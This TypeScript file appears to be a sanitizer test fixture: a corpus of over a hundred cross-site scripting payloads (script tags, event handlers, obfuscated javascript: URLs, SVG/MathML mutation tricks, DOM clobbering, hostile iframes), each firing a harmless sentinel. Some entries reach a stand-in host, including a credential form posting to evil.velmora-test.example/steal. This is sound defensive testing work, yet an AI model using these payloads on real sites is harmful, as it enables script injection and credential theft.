/**
 * Hostile markup for the fields the service fills with markup. Each entry's
 * executable part calls the page's sentinel `__xss(tag)` (or `alert(tag)`,
 * where the code would run in a frame of another origin that cannot reach
 * the sentinel), so a payload that runs names itself and the field it came in.
 *
 * Every entry is a complete fragment: closed tags, closed attributes, closed
 * comments. Fields that hold one record (an article, the poll question, the
 * about text) get the whole corpus in one text, and a fragment left open
 * would swallow the entries after it.
 */

export interface Sentinel {
  /** `__xss('tag')`: no double quotes, so it fits in any attribute. */
  readonly js: string;
  /** `alert('tag')`: for frames that cannot reach the sentinel. */
  readonly alert: string;
  readonly tag: string;
}

export interface Payload {
  readonly id: string;
  readonly kind: Kind;
  readonly html: (run: Sentinel) => string;
}

export type Kind =
  | 'script element'
  | 'event handler'
  | 'javascript: address'
  | 'other scheme'
  | 'svg'
  | 'mathml'
  | 'srcdoc frame'
  | 'base'
  | 'meta refresh'
  | 'form'
  | 'object/embed'
  | 'css'
  | 'mutation'
  | 'clobbering'
  | 'embedded player';

/** A host that no payload may make the page reach. */
export const EVIL_HOST = 'evil.velmora-test.example';

/**
 * A listed player address whose document, as the test serves it, tries to
 * take over the app: top navigation, a pop-up, a dialog, the parent's sentinel.
 */
export const TAMPERING_PLAYER = 'https://www.youtube.com/embed/tamper';
export function tamperingPlayerDocument(tag: string): string {
  return (
    `<script>` +
    `try { top.location.href = 'https://${EVIL_HOST}/top'; } catch (e) {}` +
    `try { window.open('https://${EVIL_HOST}/popup'); } catch (e) {}` +
    `try { alert('${tag}'); } catch (e) {}` +
    `try { parent.__xss('${tag}'); } catch (e) {}` +
    `</script>`
  );
}

const decimal = (text: string): string => [...text].map((c) => `&#${c.codePointAt(0)};`).join('');
const hex = (text: string): string => [...text].map((c) => `&#x${(c.codePointAt(0) ?? 0).toString(16)};`).join('');
/** Zero-padded decimal references without the closing semicolon, as old filters missed them. */
const padded = (text: string): string =>
  [...text].map((c) => `&#${String(c.codePointAt(0)).padStart(7, '0')}`).join('');
const base64 = (text: string): string => btoa(text);

const entries: Array<[Kind, (run: Sentinel) => string]> = [
  // Script elements.
  ['script element', (r) => `<script>${r.js}</script>`],
  ['script element', (r) => `<SCRIPT SRC="data:text/javascript,${r.js}"></SCRIPT>`],
  ['script element', (r) => `<scr<script>ipt>${r.js}</scr</script>ipt>`],
  ['script element', (r) => `<<script>script>${r.js}<</script>/script>`],
  ['script element', (r) => `<script type="module">${r.js}</script>`],
  ['script element', (r) => `</p></div><script>${r.js}</script><p>`],
  ['script element', (r) => `<img """><script>${r.js}</script>">`],

  // Event handlers on many elements; the ones that fire without a reader's touch.
  ['event handler', (r) => `<img src=x onerror="${r.js}">`],
  ['event handler', (r) => `<IMG SRC=x ONERROR=${r.js}>`],
  ['event handler', (r) => `<img/src="x"/onerror=${r.js}>`],
  ['event handler', (r) => `<img src=x oNeRrOr  =  "${r.js}" >`],
  ['event handler', (r) => `<img src=x onerror="${decimal(r.js)}">`],
  ['event handler', (r) => `<img src=x onerror="eval(atob('${base64(r.js)}'))">`],
  ['event handler', (r) => `<image src=x onerror="${r.js}">`],
  ['event handler', (r) => `<body onload="${r.js}">`],
  ['event handler', (r) => `<body onpageshow="${r.js}">`],
  ['event handler', (r) => `<details open ontoggle="${r.js}"><summary>s</summary></details>`],
  ['event handler', (r) => `<video><source onerror="${r.js}"></video>`],
  ['event handler', (r) => `<audio src=x onerror="${r.js}"></audio>`],
  ['event handler', (r) => `<video poster=x src=x onerror="${r.js}"></video>`],
  ['event handler', (r) => `<input autofocus onfocus="${r.js}">`],
  ['event handler', (r) => `<select autofocus onfocus="${r.js}"><option>o</option></select>`],
  ['event handler', (r) => `<textarea autofocus onfocus="${r.js}"></textarea>`],
  ['event handler', (r) => `<div tabindex="1" autofocus onfocus="${r.js}">d</div>`],
  ['event handler', (r) => `<xss-el tabindex="1" autofocus onfocusin="${r.js}">c</xss-el>`],
  ['event handler', (r) => `<marquee onstart="${r.js}">m</marquee>`],
  ['event handler', (r) => `<style onload="${r.js}"></style>`],
  ['event handler', (r) => `<link rel="stylesheet" href="x.css" onerror="${r.js}" onload="${r.js}">`],
  ['event handler', (r) => `<iframe onload="${r.js}"></iframe>`],
  ['event handler', (r) => `<a href="https://www.velmora.example/" onclick="${r.js}">click</a>`],
  ['event handler', (r) => `<img src="x" onerror="javascript:${r.js}">`],
  ['event handler', (r) => `<frameset onload="${r.js}"><frame></frameset>`],
  ['event handler', (r) => `<table background="x"><tr><td onmouseover="${r.js}">t</td></tr></table>`],

  // javascript: addresses, spelled every way the URL parser still accepts.
  ['javascript: address', (r) => `<a href="javascript:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="JaVaScRiPt:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="   javascript:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="\u0001\u0002javascript:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="java\tscr\nipt:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="java&#x09;script&#10;:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="javas&Tab;cript&NewLine;:${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="javascript&colon;${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="${decimal('javascript:')}${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="${hex('javascript:')}${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="${padded('javascript:')}${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="javascript://%0a${r.js}">j</a>`],
  ['javascript: address', (r) => `<a href="javascript:${encodeURIComponent(r.js)}">j</a>`],
  ['javascript: address', (r) => `<area shape="rect" coords="0,0,99,99" href="javascript:${r.js}">`],
  ['javascript: address', (r) => `<img src="javascript:${r.js}" srcset="javascript:${r.js} 1x">`],
  ['javascript: address', (r) => `<iframe src="javascript:${r.js}"></iframe>`],
  ['javascript: address', (r) => `<table background="javascript:${r.js}"><tr><td>t</td></tr></table>`],

  // Other schemes that run or show a document of the author's choosing.
  ['other scheme', (r) => `<a href="vbscript:msgbox(&quot;${r.tag}&quot;)">v</a>`],
  ['other scheme', (r) => `<a href="VBScript:${r.js}">v</a>`],
  ['other scheme', (r) => `<a href="data:text/html,<script>${r.alert}</script>">d</a>`],
  ['other scheme', (r) => `<a href="data:text/html;base64,${base64(`<script>${r.alert}</script>`)}">d</a>`],
  ['other scheme', (r) => `<iframe src="data:text/html,<script>${r.alert}</script>"></iframe>`],

  // SVG.
  ['svg', (r) => `<svg onload="${r.js}"></svg>`],
  ['svg', (r) => `<svg><script>${r.js}</script></svg>`],
  ['svg', (r) => `<svg><animate onbegin="${r.js}" attributeName="x" dur="1s"></animate></svg>`],
  ['svg', (r) => `<svg><foreignObject><img src=x onerror="${r.js}"></foreignObject></svg>`],
  ['svg', (r) => `<svg><image href="x" onerror="${r.js}"></image></svg>`],
  ['svg', (r) => `<svg><a xlink:href="javascript:${r.js}"><text x="20" y="20">s</text></a></svg>`],
  [
    'svg',
    (r) => `<svg><a><animate attributeName="href" values="javascript:${r.js}"></animate><text>a</text></a></svg>`,
  ],
  ['svg', (r) => `<svg><style><img src=x onerror="${r.js}"></style></svg>`],
  ['svg', (r) => `<svg><![CDATA[><img src=x onerror="${r.js}">]]></svg>`],
  [
    'svg',
    (r) =>
      `<svg><use href="data:image/svg+xml,&lt;svg id='u' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='x' onerror='${r.js}'/&gt;&lt;/svg&gt;#u"></use></svg>`,
  ],

  // MathML.
  ['mathml', (r) => `<math><mi xlink:href="javascript:${r.js}">m</mi></math>`],
  ['mathml', (r) => `<math href="javascript:${r.js}">m</math>`],
  [
    'mathml',
    (r) => `<math><mtext><table><mglyph><style><img src=x onerror="${r.js}"></style></mglyph></table></mtext></math>`,
  ],
  [
    'mathml',
    (r) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${r.js}"></style></mglyph></form>`,
  ],
  [
    'mathml',
    (r) =>
      `<math><mtext><option><fake><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=${r.js}>">a</a></textarea></mtext></svg></mglyph></option></mtext></math>`,
  ],

  // srcdoc frames: same origin as the app, so the sentinel is in reach.
  ['srcdoc frame', (r) => `<iframe srcdoc="<script>parent.${r.js}</script>"></iframe>`],
  ['srcdoc frame', (r) => `<iframe srcdoc="&lt;img src=x onerror=&quot;parent.${r.js}&quot;&gt;"></iframe>`],
  ['srcdoc frame', (r) => `<iframe srcdoc="<svg onload=&quot;top.${r.js}&quot;>"></iframe>`],

  // <base>: would re-point every relative address of the app.
  ['base', (r) => `<base href="javascript:${r.js}//"><a href="rel">b</a>`],
  ['base', () => `<base href="https://${EVIL_HOST}/">`],

  // <meta http-equiv>.
  ['meta refresh', (r) => `<meta http-equiv="refresh" content="0;url=javascript:${r.js}">`],
  ['meta refresh', () => `<meta http-equiv="refresh" content="0; url=https://${EVIL_HOST}/">`],
  ['meta refresh', () => `<meta http-equiv="Set-Cookie" content="xss=1">`],

  // Forms and formaction.
  ['form', (r) => `<form action="javascript:${r.js}"><input type="submit" value="go"></form>`],
  ['form', (r) => `<form><button formaction="javascript:${r.js}">go</button></form>`],
  ['form', (r) => `<input type="image" src="x" formaction="javascript:${r.js}" onerror="${r.js}">`],
  [
    'form',
    () =>
      `<form action="https://${EVIL_HOST}/steal" method="post"><input name="email" placeholder="email"><input type="password" name="p"><button>Send</button></form>`,
  ],

  // <object> and <embed>.
  ['object/embed', (r) => `<object data="javascript:${r.js}"></object>`],
  ['object/embed', (r) => `<object data="data:text/html,<script>${r.alert}</script>"></object>`],
  ['object/embed', (r) => `<embed src="javascript:${r.js}">`],
  [
    'object/embed',
    (r) => `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${r.alert}'/>">`,
  ],
  [
    'object/embed',
    (r) => `<object type="text/html" data="https://${EVIL_HOST}/"><param name="x" value="${r.js}"></object>`,
  ],

  // CSS: escapes, expression(), url(javascript:), overlays.
  ['css', (r) => `<div style="background:url(javascript:${r.js})">c</div>`],
  ['css', (r) => `<div style="background-image:url(&quot;javascript:${r.js}&quot;)">c</div>`],
  ['css', (r) => `<div style="width: expression(${r.js})">c</div>`],
  ['css', (r) => `<div style="x:\\65\\78\\70\\72\\65\\73\\73\\69\\6f\\6e(${r.js})">c</div>`],
  ['css', (r) => `<style>@import 'javascript:${r.js}';</style>`],
  ['css', (r) => `<style>body{background:url("javascript:${r.js}")}</style>`],
  ['css', (r) => `<link rel="stylesheet" href="data:text/css,*{background:url(javascript:${r.js})}">`],
  ['css', () => `<p style="position:fixed;inset:0;z-index:99999;background:#c00">overlay</p>`],

  // Mutation shapes: markup that changes meaning when parsed a second time.
  ['mutation', (r) => `<noscript><p title="</noscript><img src=x onerror=${r.js}>"></p></noscript>`],
  ['mutation', (r) => `<template><img src=x onerror="${r.js}"></template>`],
  ['mutation', (r) => `<template><script>${r.js}</script></template>`],
  ['mutation', (r) => `<textarea><img title="</textarea><img src=x onerror=${r.js}>"></textarea>`],
  ['mutation', (r) => `<title><img title="</title><img src=x onerror=${r.js}>"></title>`],
  ['mutation', (r) => `<xmp><img title="</xmp><img src=x onerror=${r.js}>"></xmp>`],
  ['mutation', (r) => `<noembed><img title="</noembed><img src=x onerror=${r.js}>"></noembed>`],
  ['mutation', (r) => `<!--<img src="--><img src=x onerror=${r.js}>">-->`],
  ['mutation', (r) => `<select><template><img src=x onerror="${r.js}"></template></select>`],
  ['mutation', (r) => `<a title="&lt;img src=x onerror=${r.js}&gt;">&lt;img src=x onerror=${r.js}&gt;</a>`],
  ['mutation', (r) => `<svg></p><style><a id="</style><img src=1 onerror=${r.js}>"></a></style></svg>`],
  ['mutation', (r) => `"><img src=x onerror=${r.js}>`],
  ['mutation', (r) => `'"><svg/onload=${r.js}>`],

  // Clobbering: names and data that the app's own code looks for.
  ['clobbering', () => `<a id="loader" class="share_icon more_btn" name="getElementById" href="#">c</a>`],
  ['clobbering', () => `<form id="footer"><input name="parentNode"></form>`],
  ['clobbering', () => `<span data-id="1" data-screen="contact" data-external data-url="javascript:void 0">d</span>`],
  [
    'clobbering',
    (r) => `<a href="https://www.velmora.example/" ping="https://${EVIL_HOST}/ping" target="_top">${r.tag}</a>`,
  ],

  // Embedded players: frames, audio and video, and the style properties kept.
  ['embedded player', (r) => `<iframe src="https://${EVIL_HOST}/embed/x" onload="${r.js}"></iframe>`],
  ['embedded player', () => `<iframe src="https://www.youtube.com.${EVIL_HOST}/embed/x"></iframe>`],
  ['embedded player', () => `<iframe src="http://www.youtube.com/embed/x"></iframe>`],
  ['embedded player', () => `<iframe src="https://www.youtube.com/redirect?q=https://${EVIL_HOST}/"></iframe>`],
  ['embedded player', (r) => `<iframe src="javascript:${r.js}//https://www.youtube.com/embed/x"></iframe>`],
  ['embedded player', (r) => `<iframe src="data:text/html;base64,${base64(`<script>${r.alert}</script>`)}"></iframe>`],
  ['embedded player', (r) => `<iframe src="${TAMPERING_PLAYER}" srcdoc="<script>parent.${r.js}</script>"></iframe>`],
  [
    'embedded player',
    (r) =>
      `<iframe src="${TAMPERING_PLAYER}?${r.tag}" sandbox="allow-scripts allow-same-origin allow-top-navigation allow-popups allow-modals" allow="autoplay" onload="${r.js}"></iframe>`,
  ],
  ['embedded player', () => `<iframe src="${TAMPERING_PLAYER}" sandbox></iframe>`],
  ['embedded player', (r) => `<video src="javascript:${r.js}" onerror="${r.js}"></video>`],
  ['embedded player', () => `<video src="http://player.vimeo.com/v.mp4"></video>`],
  ['embedded player', (r) => `<video controls><source src="javascript:${r.js}"></video>`],
  ['embedded player', (r) => `<audio><source src="http://player.vimeo.com/a.mp3" onerror="${r.js}"></audio>`],
  ['embedded player', (r) => `<audio src="data:audio/mp3;base64,AAAA" onplay="${r.js}"></audio>`],
  ['embedded player', (r) => `<video src="https://player.vimeo.com/v.mp4" poster="javascript:${r.js}"></video>`],
  ['embedded player', () => `<video src="https://player.vimeo.com/v.mp4" poster="https://${EVIL_HOST}/p.png"></video>`],
  ['embedded player', (r) => `<p style="color:red;background-color:url(javascript:${r.js})">s</p>`],
  ['embedded player', () => `<p style="color:red;background-color:url(https://${EVIL_HOST}/bg.png)">s</p>`],
  ['embedded player', (r) => `<p style="color:expression(${r.js})">s</p>`],
  ['embedded player', () => `<p style="color:var(--x, url(https://${EVIL_HOST}/v.png))">s</p>`],
  ['embedded player', () => `<p style="text-align:center;position:fixed;inset:0;z-index:99999">s</p>`],
];

export const CORPUS: readonly Payload[] = entries.map(([kind, html], i) => ({
  id: `x${String(i + 1).padStart(3, '0')}`,
  kind,
  html,
}));

/** The payload's markup for one field: its sentinel calls carry `id@field`. */
export function render(payload: Payload, field: string): string {
  const tag = `${payload.id}@${field}`;
  return payload.html({ tag, js: `__xss('${tag}')`, alert: `alert('${tag}')` });
}

/** The whole corpus as one text, for fields that hold a single record. */
export function renderAll(field: string): string {
  return CORPUS.map((payload) => render(payload, field)).join('\n');
}

/**
 * Ordinary formatting the service does send, which must survive: bold and
 * italics, paragraphs, a web link, a web image, and character references
 * (which decode once: `&lt;b&gt;` stays the visible text "<b>").
 */
export const FORMATTED = {
  inline: '<b>عريض</b> <i>مائل</i> &quot;مقتبس&quot; &amp; &lt;b&gt; &#1605;&#x62D;',
  inlineText: 'عريض مائل "مقتبس" & <b> مح',
  block:
    '<p>فقرة <b>عريض</b> و<i>مائل</i> &quot;مقتبس&quot;</p>' +
    '<p><a href="https://www.velmora.example/news/1">رابط</a></p>' +
    '<p><img src="https://img.velmora.example/pic.png" alt="pic"></p>',
  link: 'https://www.velmora.example/news/1',
  image: 'https://img.velmora.example/pic.png',
} as const;
